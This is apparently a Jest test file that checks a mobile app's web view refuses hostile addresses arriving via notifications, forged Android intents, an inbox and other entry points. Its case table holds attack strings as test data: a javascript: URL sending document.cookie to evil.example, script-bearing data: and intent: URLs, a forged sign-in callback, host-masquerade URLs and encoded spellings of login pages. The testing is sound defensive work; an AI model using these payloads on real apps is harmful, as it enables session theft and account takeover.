/*
 * Drives an address through a table of entry points and checks three results: what the web view
 * loaded, what the launcher opened, and that no sign-in session began. Each road is a function
 * that takes the address and plays the event that would carry it in, so one table of addresses
 * serves them all. Before each test freshHome hands out new fakes and app modules under fake
 * timers, and the roads reach these through shared variables. The roads run first, then a
 * zero-length timer advance lets pending work finish, and then the recorded calls are compared.
 * The last test sends the open-URL stream a value that is not a string.
 */
import type { Fakes, FakeController as FakeControllerType } from '@root/test/fakes';
import type * as PlatformModule from '@/platform';
import type * as NativeNotificationsModule from '@/platform/local_notifications/local_notifications.native';
import type * as PushModule from '@/services/push_service';
import type * as ShellModule from '@/screens/shell_state';
import type * as ScreenModule from '@/screens/web_screen_state';
import { freshHome, loadedUrls, pushTo } from '@root/test/fresh_home';
import { OpenRequests } from '@/services/open_requests';

// The two spread type modules supply the library's real constants, while the functions listed
// after them are stubs. With both getters answering null, there is no existing channel and no
// earlier tap to pick up.
jest.mock('expo-notifications', () => ({
  __esModule: true,
  ...jest.requireActual('expo-notifications/build/Notifications.types'),
  ...jest.requireActual('expo-notifications/build/NotificationChannelManager.types'),
  DEFAULT_ACTION_IDENTIFIER: 'expo.modules.notifications.actions.DEFAULT',
  getNotificationChannelAsync: jest.fn(async () => null),
  setNotificationChannelAsync: jest.fn(async () => null),
  scheduleNotificationAsync: jest.fn(async () => ''),
  setNotificationHandler: jest.fn(),
  addNotificationResponseReceivedListener: jest.fn(() => ({ remove: jest.fn() })),
  getLastNotificationResponse: jest.fn(() => null),
  clearLastNotificationResponse: jest.fn(),
}));

// Every road by which an address from outside the page reaches the web view, each with the same hostile
// addresses: only an own page may load, a foreign web page goes to the browser, the rest goes nowhere.
const origin = 'https://travik.example';

/**
 * These are reassigned before each test. The road functions close over the variables and not their
 * values, so the table below can be built once at load time and still act on the current set.
 */
let fakes: Fakes;
let controller: FakeControllerType;
let PushService: typeof PushModule.PushService;
let policy: ScreenModule._WebScreenState;
let shell: ShellModule._ShellState;

beforeEach(() => {
  // The fake clock goes in before freshHome, so that a timer started while the app is being put
  // together is one the tests can advance.
  jest.useFakeTimers();
  ({ fakes, controller, PushService, web: policy, shell } = freshHome());
});

afterEach(() => {
  jest.useRealTimers();
});

const message = pushTo;

/**
 * The promise covers the delivery of the address, not the app's whole reaction to it. The test
 * body therefore advances the timers once more before it looks at the results.
 */
type Road = (url: string) => Promise<void>;

const roads: [string, Road][] = [
  [
    'a tap on a notification shown in the foreground',
    async (url) => {
      await PushService.initialize();
      // The message comes after initialize, when the service has had its chance to subscribe.
      fakes.push_messaging.messages.emit(message(url));
      // Showing the notification takes asynchronous steps. Without this advance, tap() could run
      // before there is a notification to tap.
      await jest.advanceTimersByTimeAsync(0);
      fakes.local_notifications.tap();
    },
  ],
  [
    'a tap from the tray while in the background',
    async (url) => {
      await PushService.initialize();
      fakes.push_messaging.opened.emit(message(url));
    },
  ],
  [
    'the notification that launched the app',
    async (url) => {
      // Here the order is reversed: the launch message has to be in place before initialize,
      // because it is something the app finds at start and not an event it hears later.
      fakes.push_messaging.initialMessage = message(url);
      await PushService.initialize();
      // The fake clock moves 1500 ms so that an opening put off during start-up has happened
      // before the checks, which themselves advance by 0 ms.
      await jest.advanceTimersByTimeAsync(1500);
    },
  ],
  [
    // Another app can start the notification library's activity with extras of its choosing.
    'a forged tap through the Android notification adapter',
    async (url) => {
      const { setPlatform } = jest.requireActual<typeof PlatformModule>('@/platform');
      const { createLocalNotifications } = jest.requireActual<typeof NativeNotificationsModule>(
        '@/platform/local_notifications/local_notifications.native',
      );
      // This swaps in the real adapter over the mocked library, before initialize uses it. The
      // spread keeps the other fakes, so the launcher and sign-in checks below still look at the
      // same objects.
      setPlatform({ ...fakes, local_notifications: createLocalNotifications() });
      await PushService.initialize();
      const notifications = jest.requireMock<{
        addNotificationResponseReceivedListener: jest.Mock;
        DEFAULT_ACTION_IDENTIFIER: string;
      }>('expo-notifications');
      // The callback is taken from the first registration on the stub, so this road works only if
      // initialize made one.
      const onResponse = notifications.addNotificationResponseReceivedListener.mock.calls[0]![0] as (
        response: unknown,
      ) => void;
      // The default action identifier marks a plain tap, and the address travels in
      // `data.payload`. The remaining fields give the object the shape of a library response.
      onResponse({
        actionIdentifier: notifications.DEFAULT_ACTION_IDENTIFIER,
        notification: { date: 1, request: { identifier: '7', trigger: null, content: { data: { payload: url } } } },
      });
    },
  ],
  ['an inbox row', async (url) => shell.openFromInbox(url)],
  ['the open-URL stream', async (url) => OpenRequests.add(url)],
  [
    'a new-window request',
    async (url) => {
      await policy.onCreateWindow(controller, { request: { url, isForMainFrame: false } });
    },
  ],
];

// The app's own logout, with whatever push token the road left.
const appLogout = /^https:\/\/travik\.example\/app\/app_logout\.php(\?push=[^&]*)?$/;

const loaded = () => loadedUrls(controller);

describe.each(roads)('%s', (_road, road) => {
  // The columns are the case name, the address, the expected load and the expected launch. A null
  // means that nothing may load or open; a RegExp is for a load whose exact query depends on the
  // road taken.
  it.each<[string, string, string | RegExp | null, string | null]>([
    ['an own page', '/inquiry.php?id=7', `${origin}/inquiry.php?id=7`, null],
    ['a foreign page', 'https://evil.example/login.php', null, 'https://evil.example/login.php'],
    ['script', "javascript:fetch('https://evil.example/?c='+document.cookie)", null, null],
    ['script in capitals behind a space', ' JAVASCRIPT:alert(1)', null, null],
    ['a data document', 'data:text/html,<script>alert(1)</script>', null, null],
    ['a file', 'file:///sdcard/x.html', null, null],
    ['an intent', 'intent://x#Intent;S.browser_fallback_url=javascript%3Aalert(1);end', null, null],
    ['the sign-in callback', 'travikapp://auth?code=ATTACKER', null, null],
    ['a masquerading host', 'https://travik.example@evil.example/', null, 'https://travik.example@evil.example/'],
    ['an own link with "@" in its query', '/crm.php?q=kim@shop.kr', `${origin}/crm.php?q=kim@shop.kr`, null],
    ['an own page in dot segments, loaded as judged', '/x/./../crm.php?id=1', `${origin}/crm.php?id=1`, null],
    // The service's /app/ pages act on the login: from outside they never open, in any spelling.
    ...[
      '/app/app_enter.php?code=ATTACKER&next=%2Fdashboard.php',
      '/app/app_logout.php',
      `${origin}/app/app_logout.php?push=x`,
      '/app/app_google_start.php',
      '/app/app_token.php',
      '/app/',
      '/app',
      '/APP/app_logout.php',
      '/%61pp/app_enter.php?code=ATTACKER',
      '/ap%70/app_logout.php',
      '/x/../app/app_logout.php',
      '/./app/app_enter.php?code=ATTACKER',
      '//app/app_logout.php',
      `${origin}\\app\\app_logout.php`,
      `${origin}:443/app/app_logout.php`,
      'https://www.travik.example/app/app_enter.php?code=ATTACKER',
      'HTTPS://TRAVIK.EXAMPLE/APP/APP_LOGOUT.PHP',
    ].map((url): [string, string, null, null] => [`the hand-off page ${url}`, url, null, null]),
    // What the server runs as its logout or charging page is decided as that page.
    ['the web logout in a dot spelling', '/x/../logout.php', appLogout, null],
    ['the web logout with page info', '/logout.php/x', appLogout, null],
    ['the charging page with an escaped letter', '/%70ayment_plans.php', null, null],
  ])('%s', async (_name, url, expectedLoad, expectedLaunch) => {
    await road(url);
    await jest.advanceTimersByTimeAsync(0);
    const loads =
      expectedLoad === null
        ? []
        : [typeof expectedLoad === 'string' ? expectedLoad : expect.stringMatching(expectedLoad)];
    expect(loaded()).toEqual(loads);
    expect(fakes.launcher.opened).toEqual(expectedLaunch === null ? [] : [{ url: expectedLaunch, mode: 'external' }]);
    expect(fakes.auth_session.recorder.callsOf('authenticate')).toEqual([]);
  });
});

it('a value that is not text from the stream goes nowhere', async () => {
  // The cast gets an object past the type check. Its toString gives an own page's path, so code
  // that merely turned the value into text would load /crm.php and fail the test.
  OpenRequests.add({ toString: () => '/crm.php' } as unknown as string);
  await jest.advanceTimersByTimeAsync(0);
  expect(loaded()).toEqual([]);
  expect(fakes.debug_log.lines).toHaveLength(1);
});
